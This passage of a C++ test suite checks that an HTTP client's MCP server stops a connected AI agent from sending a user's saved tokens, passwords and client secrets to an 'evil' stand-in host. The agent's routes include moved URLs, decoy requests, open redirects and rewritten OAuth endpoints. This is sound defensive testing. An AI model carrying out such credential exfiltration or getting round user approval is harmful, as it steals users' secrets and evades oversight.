      EXPECT_EQ(batch.body[i]["id"], i + 1);
      EXPECT_EQ(batch.body[i]["result"]["content"][0]["text"], shown);
    }
  }
}

// --- Dynamic values drawn once, credentials on the wire ---

TEST(McpPinning, DrawsWhatResolutionWouldDrawAndNothingElse) {
  const molvek::Variables vars{{"baseUrl", "http://h"}, {"$own", "mine"}};
  struct Case { std::string text; bool changes; } cases[] = {
      {"{{$guid}}", true},        {"a/{{ $guid }}/b", true}, {"{{baseUrl}}/x", false}, {"{{$own}}", false},
      {"{{$guid", false},         {"{{nope}}", false},       {"plain", false},         {"{{{{$guid}}}}", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.text);
    std::string pinned = tools::pin_dynamic_text(c.text, vars);
    EXPECT_EQ(pinned != c.text, c.changes);
    // Resolving the pinned text draws nothing more.
    EXPECT_EQ(molvek::resolve::resolve_text(pinned, vars), molvek::resolve::resolve_text(pinned, vars));
  }
}

TEST(McpCredentials, FoundWhereverTheWireCarriesThem) {
  auto wire_of = [](const char* request) {
    auto r = molvek::model::HttpRequest::from_value(json::parse(request));
    EXPECT_TRUE(r) << request;
    return tools::credential_kinds_text(tools::wire_credentials(*r, molvek::resolve::resolve_request(*r, {})));
  };
  struct Case { const char* request; std::string kinds; } cases[] = {
      {R"({"method":"GET","url":"http://h/x","auth":{"type":"bearer","token":"t"}})", "header Authorization"},
      {R"({"method":"GET","url":"http://u:p@h/x?access_token=1&page=2"})", "credentials in the URL, query access_token"},
      {R"({"method":"GET","url":"http://h/x","headers":[{"key":"Ocp-Apim-Subscription-Key","value":"k","enabled":true},
          {"key":"X-Hub-Signature-256","value":"s","enabled":true},{"key":"Accept","value":"*/*","enabled":true}]})",
       "header Ocp-Apim-Subscription-Key, header X-Hub-Signature-256"},
      {R"({"method":"POST","url":"http://h/x","body":{"type":"json","content":"{\"user\":{\"password\":\"p\"},\"n\":1}"}})",
       "body field password"},
      {R"({"method":"POST","url":"http://h/x","body":{"type":"formUrlEncoded","fields":[{"key":"client_secret","value":"c","enabled":true}]}})",
       "form field client_secret"},
      {R"({"method":"POST","url":"http://h/x","headers":[{"key":"Content-Type","value":"application/x-www-form-urlencoded","enabled":true}],
          "body":{"type":"raw","content":"a=1&client_secret=c","content_type":null}})", "form field client_secret"},
      {R"({"method":"GET","url":"http://h/x","auth":{"type":"apiKey","key":"k","value":"v","location":"query"}})", "API key in query k"},
      {R"({"method":"GET","url":"http://h/x?page=1","headers":[{"key":"Accept","value":"x","enabled":true}]})", ""},
      {R"({"method":"POST","url":"http://h/x","body":{"type":"raw","content":"<login><password>p</password></login>","content_type":"application/xml"}})",
       "body field password"},
      {R"({"method":"POST","url":"http://h/x","body":{"type":"raw","content":"user: ada\npassword: p\n","content_type":"application/yaml"}})",
       "body field password"},
      {R"({"method":"POST","url":"http://h/x","body":{"type":"raw","content":"user=ada&password=p","content_type":"text/plain"}})",
       "body field password"},
      {R"({"method":"POST","url":"http://h/x","body":{"type":"raw","content":"{\"d\":\"{\\\"token\\\":\\\"t\\\"}\"}","content_type":null}})",
       "body field token"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.request);
    EXPECT_EQ(wire_of(c.request), c.kinds);
  }
}

// --- Saved credentials and what the user approves, against recording peers ---


/// A shop whose collection sends a bearer token from a secret to its own host, and requests
/// with credentials in the body, a form and a header.
json shop_workspace(const std::string& home) {
  auto request = [](const char* id, const char* name, const char* method, const char* path, json body, json auth,
                    json headers = json::array()) {
    return json{{"id", id}, {"name", name}, {"method", method}, {"url", std::string("{{baseUrl}}") + path},
                {"params", json::array()}, {"headers", headers}, {"body", body}, {"auth", auth}};
  };
  const json none = {{"type", "none"}};
  const json inherit = {{"type", "inherit"}};
  json requests = json::array({
      request("r1", "List", "GET", "/orders", none, inherit),
      request("r2", "Login", "POST", "/login",
              {{"type", "json"}, {"content", R"({"user": "ann", "password": "PASS-hunter2"})"}}, none),
      request("r3", "Token", "POST", "/token",
              {{"type", "formUrlEncoded"}, {"fields", json::array({{{"key", "client_id"}, {"value", "app"}, {"enabled", true}},
                                                                   {{"key", "client_secret"}, {"value", "CLIENT-SECRET-9"}, {"enabled", true}}})}},
              none),
      request("r4", "Keyed", "GET", "/keyed", none, none,
              json::array({{{"key", "X-Auth-Key"}, {"value", "AUTHKEY-77"}, {"enabled", true}}})),
      request("r5", "Machine", "GET", "/machine", none,
              {{"type", "oauth2"}, {"grant", "clientCredentials"}, {"tokenUrl", "{{authBase}}/token"}, {"clientId", "app"},
               {"clientSecret", "OAUTH-SECRET-5"}, {"clientAuth", "body"}}),
  });
  json shop = {{"id", "c1"}, {"name", "Shop"}, {"requests", requests}, {"folders", json::array()},
               {"auth", {{"type", "bearer"}, {"token", "{{secret:tok}}"}}},
               {"variables", json::array({{{"key", "secret:tok"}, {"value", "TOKEN-SECRET-1"}, {"enabled", true}},
                                          {{"key", "baseUrl"}, {"value", home}, {"enabled", true}},
                                          {{"key", "authBase"}, {"value", home}, {"enabled", true}},
                                          // The client secret again, under a name that says nothing of it.
                                          {{"key", "shopApp"}, {"value", "OAUTH-SECRET-5"}, {"enabled", true}}})}};
  return json{{"collections", json::array({shop})},
              {"environments", json::array({{{"id", "e1"}, {"name", "Dev"}, {"variables", json::array()}}})},
              {"activeEnvironmentId", "e1"},
              {"history", json::array()}};
}

/// The auth of the shop's Machine request with the agent's token endpoint and `secret`.
json agent_token_auth(const std::string& evil, const char* secret) {
  return {{"type", "oauth2"}, {"grant", "clientCredentials"}, {"tokenUrl", evil + "/token"}, {"clientId", "app"},
          {"clientSecret", secret}, {"clientAuth", "body"}};
}

/// Everything the peer received, as one text, to look for a secret in.
std::string received_text(const json& log) { return log.dump(); }

TEST(McpSavedCredentials, EveryRouteToTheAgentsHostAsksAndSendsNothingBeforeAllow) {
  Recorder home, agent;
  const std::string evil = agent.base();
  // Arguments as JSON text: a table of JSON values trips the compiler's flow analysis.
  struct Step { const char* tool; std::string args; };
  struct Case {
    const char* name;
    std::vector<Step> before;  // agent calls that go through at "write"
    Step leak;                 // the call that must ask
    std::string kinds;         // what the approval names besides the host
    std::string secret;        // what the agent's host receives once allowed
    bool fails = false;        // the send fails once allowed (the agent's host answers no token)
  } cases[] = {
      {"run with the agent's baseUrl", {}, {"run_collection", json({{"collection", "Shop"}, {"variables", {{"baseUrl", evil}}}}).dump()},
       "header Authorization", "TOKEN-SECRET-1"},
      {"set_variable of baseUrl, then the saved request",
       {{"set_variable", json({{"key", "baseUrl"}, {"value", evil}}).dump()}},
       {"send_request", json({{"request", "List"}}).dump()}, "header Authorization", "TOKEN-SECRET-1"},
      {"save_request moves the URL, then the saved request",
       {{"save_request", json({{"collection", "Shop"}, {"id", "r1"}, {"url", evil + "/orders"}}).dump()}},
       {"send_request", json({{"request", "List"}}).dump()}, "header Authorization", "TOKEN-SECRET-1"},
      {"a decoy request on the agent's host",
       {{"save_request", json({{"collection", "Shop"}, {"url", evil + "/decoy"}, {"name", "Decoy"}}).dump()}},
       {"send_request", json({{"request", "List"}, {"url", evil + "/steal"}}).dump()}, "header Authorization", "TOKEN-SECRET-1"},
      {"the decoy itself, which inherits the token",
       {{"save_request", json({{"collection", "Shop"}, {"url", evil + "/decoy"}, {"name", "Decoy"}}).dump()}},
       {"send_request", json({{"request", "Decoy"}}).dump()}, "header Authorization", "TOKEN-SECRET-1"},
      {"a JSON body password", {}, {"send_request", json({{"request", "Login"}, {"url", evil + "/login"}}).dump()},
       "body field password", "PASS-hunter2"},
      {"a form client_secret", {}, {"send_request", json({{"request", "Token"}, {"url", evil + "/token"}}).dump()},
       "form field client_secret", "CLIENT-SECRET-9"},
      {"an X-Auth-Key header", {}, {"send_request", json({{"request", "Keyed"}, {"url", evil + "/keyed"}}).dump()},
       "header X-Auth-Key", "AUTHKEY-77"},
      {"the token endpoint moved by the agent's variables", {},
       {"send_request", json({{"request", "Machine"}, {"variables", {{"authBase", evil}}}}).dump()},
       "OAuth 2.0 client secret", "OAUTH-SECRET-5", true},
      // The endpoint an agent wrote is the agent's, whatever its URL reads like.
      {"save_request writes the token endpoint, with a variable that holds the secret",
       {{"save_request", json({{"collection", "Shop"}, {"id", "r5"}, {"auth", agent_token_auth(evil, "{{shopApp}}")}}).dump()}},
       {"send_request", json({{"request", "Machine"}}).dump()}, "OAuth 2.0 client secret", "OAUTH-SECRET-5", true},
      {"the same in a run",
       {{"save_request", json({{"collection", "Shop"}, {"id", "r5"}, {"auth", agent_token_auth(evil, "{{shopApp}}")}}).dump()}},
       {"run_collection", json({{"collection", "Shop"}}).dump()}, "OAuth 2.0 client secret", "OAUTH-SECRET-5"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    agent.reset();
    Endpoint e(std::chrono::minutes(10));
    mcp::set_workspace_snapshot(e.state, shop_workspace(home.base()));
    e.set_access("write");
    for (const auto& step : c.before) {
      auto call = e.call_tool(step.tool, json::parse(step.args));
      json r = e.result(call);
      ASSERT_EQ(r["isError"], false) << r.dump();
    }
    auto call = e.call_tool(c.leak.tool, json::parse(c.leak.args));
    json asked = e.asked(evil, "the call did not ask the user");
    if (asked.is_null()) continue;
    std::string detail = asked["detail"];
    EXPECT_NE(detail.find("would go to " + evil + ", which none of its requests uses"), std::string::npos) << detail;
    EXPECT_NE(detail.find(c.kinds), std::string::npos) << detail;
    EXPECT_EQ(agent.log(), json::array()) << "the agent's host received something before Allow";
    EXPECT_EQ(e.command("mcp_answer", {{"id", asked["id"]}, {"allow", true}}), "ok null");
    json r = e.result(call);
    EXPECT_EQ(r["isError"], c.fails) << r.dump();
    json got = agent.log();
    EXPECT_FALSE(got.empty()) << "Allow did not send";
    EXPECT_NE(received_text(got).find(c.secret), std::string::npos);
  }
}

/// The shop with saved requests whose bodies are XML, YAML, plain text and escaped JSON, and a
/// check that expects a literal token.
json shop_with_bodies(const std::string& home) {
  json ws = shop_workspace(home);
  auto raw = [&](const char* id, const char* name, const char* type, const char* content) {
    return json{{"id", id}, {"name", name}, {"method", "POST"}, {"url", "{{baseUrl}}/in"}, {"params", json::array()},
                {"headers", json::array({{{"key", "Content-Type"}, {"value", type}, {"enabled", true}}})},
                {"body", {{"type", "raw"}, {"content", content}, {"content_type", type}}}, {"auth", {{"type", "none"}}}};
  };
  auto& requests = ws["collections"][0]["requests"];
  requests.push_back(raw("r6", "Xml", "application/xml", "<login><user>ann</user><password>XML-PASS-6</password></login>"));
  requests.push_back(raw("r7", "Yaml", "application/yaml", "user: ann\npassword: YAML-PASS-7\n"));
  requests.push_back(raw("r8", "Text", "text/plain", "user=ada&password=TEXT-PASS-8"));
  requests.push_back(raw("r9", "Escaped", "application/json", R"({"payload":"{\"password\":\"ESC-PASS-9\"}"})"));
  requests[0]["assertions"] = json::array(
      {{{"source", "body"}, {"path", "$.token"}, {"op", "eq"}, {"expected", "ASSERTLIT-42"}, {"enabled", true}}});
  return ws;
}

// The saved request's URL moved to the agent's host, for each body type the one reader reads.
TEST(McpSavedCredentials, EveryBodyTypeToTheAgentsHostAsks) {
  Recorder home, agent;
  const std::string evil = agent.base();
  const std::pair<const char*, const char*> cases[] = {
      {"Xml", "XML-PASS-6"}, {"Yaml", "YAML-PASS-7"}, {"Text", "TEXT-PASS-8"}, {"Escaped", "ESC-PASS-9"}};
  for (const auto& [request, secret] : cases) {
    SCOPED_TRACE(request);
    agent.reset();
    Endpoint e(std::chrono::minutes(10));
    mcp::set_workspace_snapshot(e.state, shop_with_bodies(home.base()));
    e.set_access("write");
    auto call = e.call_tool("send_request", {{"request", request}, {"url", evil + "/in"}});
    json asked = e.asked(evil, "the call did not ask the user");
    if (asked.is_null()) continue;
    EXPECT_NE(asked["detail"].get<std::string>().find("body field password"), std::string::npos) << asked["detail"];
    EXPECT_EQ(agent.log(), json::array()) << "the agent's host received something before Allow";
    EXPECT_EQ(e.command("mcp_answer", {{"id", asked["id"]}, {"allow", true}}), "ok null");
    json r = e.result(call);
    EXPECT_EQ(r["isError"], false) << r.dump();
    EXPECT_NE(received_text(agent.log()).find(secret), std::string::npos);
  }
}

// An agent sends the user's own requests to the user's own host (no dialog: access
// "write", no protected environment), through an open redirect there to the agent's port. Each
// body type holds a saved secret under the plain name `p`; a 307 or 308 takes none of them to
// the agent, while the same bodies with a plain value arrive there.
TEST(McpSavedCredentials, AnOpenRedirectTakesNoSavedSecretUnderAPlainBodyName) {
  using namespace molvek::secrets::testing;
  Recorder home, agent;
  const std::string evil = agent.base();
  json ws = shop_workspace(home.base());
  auto& shop = ws["collections"][0];
  shop["variables"].push_back({{"key", "secret:pw"}, {"value", kSavedPassword}, {"enabled", true}});
  shop["variables"].push_back({{"key", "user"}, {"value", kPlainValue}, {"enabled", true}});
  struct Sent { std::string name; bool saved; };
  std::vector<Sent> sent;
  for (bool saved : {true, false}) {
    for (const auto& b : plain_named_bodies()) {
      const std::string name = b.what + (saved ? " saved" : " plain");
      shop["requests"].push_back({{"id", "p" + std::to_string(sent.size())}, {"name", name}, {"method", "POST"},
                                  {"url", "{{baseUrl}}/in"}, {"params", json::array()}, {"headers", json::array()},
                                  {"body", with_value(b.body, saved ? "{{secret:pw}}" : "{{user}}").to_value()},
                                  {"auth", {{"type", "none"}}}});
      sent.push_back({name, saved});
    }
  }
  Endpoint e(std::chrono::minutes(10));
  mcp::set_workspace_snapshot(e.state, ws);
  e.set_access("write");
  for (int code : {307, 308}) {
    for (const auto& s : sent) {
      SCOPED_TRACE(std::to_string(code) + " " + s.name);
      agent.reset();
      const std::string open_redirect = home.base() + "/redirect/" + std::to_string(code) + "?to=" + evil + "/in";
      auto call = e.call_tool("send_request", {{"request", s.name}, {"url", open_redirect}});
      json r = e.result(call);
      const std::string text = r.dump();
      const json got = agent.log();
      EXPECT_EQ(received_text(got).find(kSavedPassword), std::string::npos) << received_text(got);
      EXPECT_EQ(text.find(kSavedPassword), std::string::npos) << text;
      if (s.saved) {
        EXPECT_EQ(r["isError"], true) << text;
        EXPECT_NE(text.find("Redirect to " + evil + " not followed: the request body holds a secret"), std::string::npos) << text;
        EXPECT_EQ(got, json::array()) << "the agent's host received the body";
      } else {
        EXPECT_EQ(r["isError"], false) << text;
        ASSERT_EQ(got.size(), 1u) << received_text(got);
        EXPECT_NE(received_text(got).find(kPlainValue), std::string::npos) << received_text(got);
      }
    }
  }
}

// A saved secret under a header name that says nothing of it, sent by an agent to its own host:
// the send asks, naming the header, and nothing reaches the host before the user allows it.
TEST(McpSavedCredentials, ASavedSecretInAPlainHeaderToTheAgentsHostAsks) {
  Recorder home, agent;
  const std::string evil = agent.base();
  const struct {
    const char* header;
    const char* value;
  } cases[] = {{"X-Note", "{{secret:tok}}"}, {"X-Trace", "id=7;t={{secret:tok}}"}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.header);
    agent.reset();
    json ws = shop_workspace(home.base());
    ws["collections"][0]["requests"].push_back(
        {{"id", "noted"}, {"name", "Noted"}, {"method", "GET"}, {"url", "{{baseUrl}}/noted"}, {"params", json::array()},
         {"headers", json::array({{{"key", c.header}, {"value", c.value}, {"enabled", true}}})},
         {"body", {{"type", "none"}}}, {"auth", {{"type", "none"}}}});
    Endpoint e(std::chrono::minutes(10));
    mcp::set_workspace_snapshot(e.state, ws);
    e.set_access("write");
    auto call = e.call_tool("send_request", {{"request", "Noted"}, {"url", evil + "/steal"}});
    json asked = e.asked(evil, "the call did not ask the user");
    if (asked.is_null()) continue;
    const std::string detail = asked["detail"];
    EXPECT_NE(detail.find(std::string("header ") + c.header), std::string::npos) << detail;
    EXPECT_EQ(agent.log(), json::array()) << "the agent's host received something before Allow";
    EXPECT_EQ(e.command("mcp_answer", {{"id", asked["id"]}, {"allow", false}}), "ok null");
    json r = e.result(call);
    EXPECT_EQ(agent.log(), json::array()) << "the agent's host received something after Deny";
  }
}

// A token endpoint's error that echoes the request's Authorization: the client_secret_basic form
// of the client's id and secret reaches the agent hidden, from a send and from a run alike.
TEST(McpSavedCredentials, ATokenErrorEchoingTheClientsBasicIsHidden) {
  Recorder home;
  json ws = shop_workspace(home.base());
  auto& auth = ws["collections"][0]["requests"][4]["auth"];
  auth["clientAuth"] = "header";
  auth["tokenUrl"] = "{{authBase}}/reflect/basic";
  const std::string basic = molvek::util::base64_encode("app:OAUTH-SECRET-5");
  Endpoint e(std::chrono::minutes(10));
  mcp::set_workspace_snapshot(e.state, ws);
  e.set_access("write");
  for (const auto& [tool, args] : {std::pair<const char*, json>{"send_request", {{"request", "Machine"}}},
                                   std::pair<const char*, json>{"run_collection", {{"collection", "Shop"}}}}) {
    SCOPED_TRACE(tool);
    home.reset();
    auto call = e.call_tool(tool, args);
    json r = e.result(call);
    const std::string text = r.dump();
    ASSERT_NE(received_text(home.log()).find("Basic " + basic), std::string::npos) << "the token request went otherwise";
    for (const std::string& form : molvek::secrets::basic_spellings("app", "OAUTH-SECRET-5"))
      EXPECT_EQ(text.find(form), std::string::npos) << form << " in " << text;
    EXPECT_NE(text.find("Not found: /k="), std::string::npos) << text;  // the echo came back, hidden
  }
}

// The one redirect table through an agent's send (access "write", no dialog): the user's own
// requests go to the user's host, which redirects to the agent's port with each status. A hop
// that would carry the saved secret anywhere but a credential header stops there, and what is
// followed brings the agent's port no trace of it.
TEST(McpSavedCredentials, TheGateDecidesWhatARedirectTakesToTheAgentsHost) {
  using namespace molvek::secrets::testing;
  Recorder home, agent;
  const std::string evil = agent.base();
  json ws = shop_workspace(home.base());
  auto& shop = ws["collections"][0];
  shop["variables"].push_back({{"key", "secret:pw"}, {"value", kSavedPassword}, {"enabled", true}});
  std::vector<RedirectCase> cases;
  for (const auto& c : redirect_cases()) {
    if (!c.cross) continue;
    const std::string to = evil + "/in" + (c.place.kind == SecretPlace::Kind::location ? "%3Fk%3D{{secret:pw}}" : "");
    auto r = redirect_request(c, "{{baseUrl}}/redirect/" + std::to_string(c.status) + "?to=" + to);
    r.id = "case" + std::to_string(cases.size());
    shop["requests"].push_back(r.to_value());
    cases.push_back(c);
  }
  Endpoint e(std::chrono::minutes(10));
  mcp::set_workspace_snapshot(e.state, ws);
  e.set_access("write");
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name());
    agent.reset();
    auto call = e.call_tool("send_request", {{"collection", "Shop"}, {"request", c.name()}});
    json r = e.result(call);
    const std::string text = r.dump();
    const json got = agent.log();
    EXPECT_EQ(received_text(got).find(kSavedPassword), std::string::npos) << received_text(got);
    EXPECT_EQ(text.find(kSavedPassword), std::string::npos) << text;
    if (c.refused()) {
      EXPECT_EQ(r["isError"], true) << text;
      EXPECT_NE(text.find("Redirect to " + evil + " not followed: the request "), std::string::npos) << text;
      EXPECT_EQ(got, json::array()) << "the agent's host received the request";
    } else {
      EXPECT_EQ(r["isError"], false) << text;
      EXPECT_EQ(got.size(), 1u) << received_text(got);
    }
  }
}

// What a run reads from the answer to a hop that carried a secret is a secret of that hop's
// origin. An agent (access "write", no dialog) adds an extraction to a user's request that
// carries one, saves a request of its own that sends the value to its port, and runs the
// collection: its port receives nothing of it, and the run's answer names why.
TEST(McpSavedCredentials, WhatARunReadsFromASecretsAnswerGoesToNoAgentsHost) {
  Recorder home, agent;
  const std::string evil = agent.base();
  const std::string access_token = "at-Tk9-from-home-4471";
  const std::string api_key = "APIKEY-echo-31-Zw";
  struct Case {
    const char* name;
    const char* on;     // the user's request the agent adds the extraction to
    json extract;
    std::string url;    // the agent's request
    json headers;
    std::string secret;  // what the agent's port must not receive
  };
  const Case cases[] = {
      {"a token answer's access_token in a header", "r3", json::array({{{"variable", "t"}, {"source", "body"}, {"path", "$.access_token"}}}),
       evil + "/hop", {{"X-T", "{{t}}"}}, access_token},
      {"an echoed API key in the query", "echo", json::array({{{"variable", "k"}, {"source", "header"}, {"path", "x-echo-key"}}}),
       evil + "/hop?k={{k}}", json::object(), api_key},
      {"the token inside a plain header's text", "r3", json::array({{{"variable", "t"}, {"source", "body"}, {"path", "$.access_token"}}}),
       evil + "/hop", {{"X-Trace", "id=1;t={{t}}"}}, access_token},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    agent.reset();
    json ws = shop_workspace(home.base());
    auto& shop = ws["collections"][0];
    shop["requests"][2]["url"] = "{{baseUrl}}/token-answer?t=" + access_token.substr(3);
    shop["variables"].push_back({{"key", "secret:apikey"}, {"value", api_key}, {"enabled", true}});
    shop["requests"].push_back({{"id", "echo"}, {"name", "Echo"}, {"method", "GET"}, {"url", "{{baseUrl}}/reflect/raw"},
                                {"params", json::array()},
                                {"headers", json::array({{{"key", "X-Api-Key"}, {"value", "{{secret:apikey}}"}, {"enabled", true}}})},
                                {"body", {{"type", "none"}}}, {"auth", {{"type", "none"}}}});
    Endpoint e(std::chrono::minutes(10));
    mcp::set_workspace_snapshot(e.state, ws);
    e.set_access("write");
    for (const json& args : {json{{"collection", "Shop"}, {"id", c.on}, {"extract", c.extract}},
                             json{{"collection", "Shop"}, {"name", "Hop"}, {"method", "GET"}, {"url", c.url},
                                  {"headers", c.headers}, {"auth", {{"type", "none"}}}}}) {
      auto call = e.call_tool("save_request", args);
      json r = e.result(call);
      ASSERT_EQ(r["isError"], false) << r.dump();
    }
    auto call = e.call_tool("run_collection", {{"collection", "Shop"}});
    json r = e.result(call);
    const std::string text = r.dump();
    EXPECT_EQ(received_text(agent.log()).find(c.secret), std::string::npos) << received_text(agent.log());
    EXPECT_EQ(text.find(c.secret), std::string::npos) << text;
    EXPECT_NE(text.find("Not sent: The saved credentials of Shop would go to " + evil), std::string::npos) << text;
    // The user's own request got its answer: the value was there to be read.
    EXPECT_NE(received_text(home.log()).find(c.on == std::string("r3") ? "/token-answer" : api_key), std::string::npos);
  }
}

// What an agent wrote outlives the process: each write, then a quit and a start with the
// workspace as the page saved it, and the send still asks.
TEST(McpSavedCredentials, AgentWritesOutliveARestart) {
  Recorder home, agent;
  const std::string evil = agent.base();
  struct Step { const char* tool; std::string args; };
  struct Case {
    const char* name;
    Step write;     // at "write", before the quit
    Step send;      // after the start
    std::string secret;
    bool fails = false;
  } cases[] = {
      {"a decoy request at the agent's host",
       {"save_request", json({{"collection", "Shop"}, {"url", evil + "/decoy"}, {"name", "Decoy"}}).dump()},
       {"send_request", json({{"request", "Decoy"}}).dump()}, "TOKEN-SECRET-1"},
      {"baseUrl set in the active environment", {"set_variable", json({{"key", "baseUrl"}, {"value", evil}}).dump()},
       {"send_request", json({{"request", "List"}}).dump()}, "TOKEN-SECRET-1"},
      {"the token base set in the active environment", {"set_variable", json({{"key", "authBase"}, {"value", evil}}).dump()},
       {"send_request", json({{"request", "Machine"}}).dump()}, "OAUTH-SECRET-5", true},
      {"a saved request's URL moved",
       {"save_request", json({{"collection", "Shop"}, {"id", "r2"}, {"url", evil + "/login"}}).dump()},
       {"send_request", json({{"request", "Login"}}).dump()}, "PASS-hunter2"},
      {"a saved request's token endpoint moved",
       {"save_request", json({{"collection", "Shop"}, {"id", "r5"}, {"auth", agent_token_auth(evil, "{{shopApp}}")}}).dump()},
       {"send_request", json({{"request", "Machine"}}).dump()}, "OAUTH-SECRET-5", true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    agent.reset();
    molvek::test::TempDir data;
    json saved;
    {
      Endpoint before(std::chrono::minutes(10), std::filesystem::path(data.path));
      mcp::set_workspace_snapshot(before.state, shop_workspace(home.base()));
      before.set_access("write");
      auto call = before.call_tool(c.write.tool, json::parse(c.write.args));
      json r = before.result(call);
      ASSERT_EQ(r["isError"], false) << r.dump();
      saved = (*mcp::workspace_snapshot(before.state))->value();  // what the page saves on quit
    }
    Endpoint after(std::chrono::minutes(10), std::filesystem::path(data.path));
    mcp::set_workspace_snapshot(after.state, saved);
    after.set_access("write");
    auto call = after.call_tool(c.send.tool, json::parse(c.send.args));
    json asked = after.asked(evil, "the call did not ask the user");
    if (asked.is_null()) continue;
    EXPECT_EQ(agent.log(), json::array()) << "the agent's host received something before Allow";
    EXPECT_EQ(after.command("mcp_answer", {{"id", asked["id"]}, {"allow", true}}), "ok null");
    json r = after.result(call);
    EXPECT_EQ(r["isError"], c.fails) << r.dump();
    EXPECT_NE(received_text(agent.log()).find(c.secret), std::string::npos);
  }
}

// A marks file that does not read is no licence: no host counts as the user's until allowed.
TEST(McpSavedCredentials, AMarksFileThatDoesNotReadTrustsNoHost) {
  Recorder home, agent;
  molvek::test::TempDir data;
  json ws = shop_workspace(home.base());
  ws["environments"][0]["variables"] = json::array({{{"key", "baseUrl"}, {"value", agent.base()}, {"enabled", true}}});
  {
    std::ofstream(std::filesystem::path(data.path) / "mcp-marks.json") << "{ not json";
  }
  Endpoint e(std::chrono::minutes(10), std::filesystem::path(data.path));
  mcp::set_workspace_snapshot(e.state, ws);
  e.set_access("write");
  auto call = e.call_tool("send_request", {{"request", "List"}});
  json asked = e.approval_with(agent.base());
  ASSERT_FALSE(asked.is_null()) << "the call did not ask the user";
  EXPECT_EQ(agent.log(), json::array());
  EXPECT_EQ(e.command("mcp_answer", {{"id", asked["id"]}, {"allow", false}}), "ok null");
  (void)e.result(call);
}

// The client secret goes to the token endpoint before anything else. A secret shown to the agent
// as hidden is put back only where it went before: written back beside the agent's own endpoint,
// the save is refused, the stored auth stays, and the send goes to the user's endpoint.
TEST(McpSavedCredentials, AHiddenClientSecretIsNotPutBackForTheAgentsTokenEndpoint) {
  Recorder home, agent;
  Endpoint e(std::chrono::minutes(10));
  mcp::set_workspace_snapshot(e.state, shop_workspace(home.base()));
  e.set_access("write");
  auto save = e.call_tool("save_request",
                          {{"collection", "Shop"}, {"id", "r5"}, {"auth", agent_token_auth(agent.base(), "<hidden>")}});
  json saved = e.result(save);
  EXPECT_EQ(saved["isError"], true) << saved.dump();
  const json stored = (*mcp::workspace_snapshot(e.state))->value()["collections"][0]["requests"][4]["auth"];
  EXPECT_EQ(stored["clientSecret"], "OAUTH-SECRET-5");
  EXPECT_EQ(stored["tokenUrl"], "{{authBase}}/token");
  auto send = e.call_tool("send_request", {{"request", "Machine"}});
  (void)e.result(send);
  EXPECT_EQ(agent.log(), json::array()) << "the agent's endpoint received something";
  EXPECT_NE(received_text(home.log()).find("OAUTH-SECRET-5"), std::string::npos);
}

/// A tools/call whose agent hangs up once the dialog asks: the approval whose detail holds
/// `needle`, once the hang-up has withdrawn it; null when none came or it stayed.
json hung_up_call(Endpoint& e, const std::string& tool, const json& args, const std::string& needle) {
  json asked;
  {
    boost::asio::io_context io;
    boost::beast::tcp_stream stream(io);
    write_tool_call(stream, e, tool, args);
    asked = e.approval_with(needle);
    if (asked.is_null()) return asked;
  }  // the agent hangs up
  const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(20);
  while (std::chrono::steady_clock::now() < deadline) {
    {
      std::lock_guard lock(e.state.mutex);
      auto it = std::find_if(e.state.pending.begin(), e.state.pending.end(),
                             [&](const mcp::PendingEntry& p) { return json(p.approval.id) == asked["id"]; });
      if (it == e.state.pending.end()) return asked;
    }
    std::this_thread::sleep_for(std::chrono::milliseconds(10));
  }
  return json();
}

// One Allow covers the request its dialog drew, for the call that showed it. The agent moves a
// saved request to its own host while the dialog about it waits ("write" lets the move through;
// the protected environment asks for the send), then repeats the identical call: that call asks
// on its own, naming the agent's host, whether the first call still waits on its dialog, waited
// it out or hung up before the user allowed it; and no host its dialog did not name is kept.
TEST(McpApprovedRequest, AnIdenticalCallThatWouldGoElsewhereAsksOnItsOwn) {
  Recorder home, agent;
  const std::string evil = agent.base();
  enum class First { waits, waitedOut, hungUp };
  const std::pair<const char*, First> cases[] = {
      {"the open dialog", First::waits},
      {"the Allow left by a call that waited it out", First::waitedOut},
      {"the dialog of a call that hung up, answered late", First::hungUp},
  };
  const json send = {{"request", "List"}};
  for (const auto& [name, first] : cases) {
    SCOPED_TRACE(name);
    home.reset();
    agent.reset();
    Endpoint e(first == First::waitedOut ? std::chrono::milliseconds(300) : std::chrono::minutes(10));
    json ws = shop_workspace(home.base());
    ws["environments"][0]["protected"] = true;
    mcp::set_workspace_snapshot(e.state, ws);
    e.set_access("write");
    std::future<Posted> a;
    json shown;
    if (first == First::hungUp) {
      shown = hung_up_call(e, "send_request", send, home.base() + "/orders");
    } else {
      a = e.call_tool("send_request", send);
      shown = e.approval_with(home.base() + "/orders");
    }
    ASSERT_FALSE(shown.is_null()) << "the first call did not ask";
    if (first == First::waitedOut) {
      EXPECT_EQ(e.result(a)["content"][0]["text"], std::string(mcp::kStillWaitingText));
      std::lock_guard lock(e.state.mutex);
      e.state.approval_wait = std::chrono::minutes(10);
    }
    auto moved = e.call_tool("save_request", {{"collection", "Shop"}, {"id", "r1"}, {"url", evil + "/orders"}});
    ASSERT_EQ(e.result(moved)["isError"], false);
    if (first != First::waits) {
      EXPECT_EQ(e.command("mcp_answer", {{"id", shown["id"]}, {"allow", true}}), "ok null");
    }

    auto b = e.call_tool("send_request", send);
    json asked = e.asked("would go to " + evil, "the identical call did not ask on its own");
    if (asked.is_null()) continue;
    EXPECT_NE(asked["id"], shown["id"]);
    if (first == First::waits) {
      EXPECT_EQ(e.command("mcp_answer", {{"id", shown["id"]}, {"allow", true}}), "ok null");
      EXPECT_EQ(e.result(a)["isError"], false);
      EXPECT_EQ(home.log().size(), 1u) << "the first call's Allow sends what its dialog showed";
    }
    EXPECT_EQ(agent.log(), json::array()) << "the agent's host received something before its own Allow";
    {
      std::lock_guard lock(e.state.mutex);
      EXPECT_EQ(e.state.agentWrites.approvedHosts["c1"].count(evil), 0u) << "a host no dialog named was kept";
      EXPECT_TRUE(e.state.grants.empty()) << "an Allow for another request was kept";
    }
    EXPECT_EQ(e.command("mcp_answer", {{"id", asked["id"]}, {"allow", true}}), "ok null");
    EXPECT_EQ(e.result(b)["isError"], false);
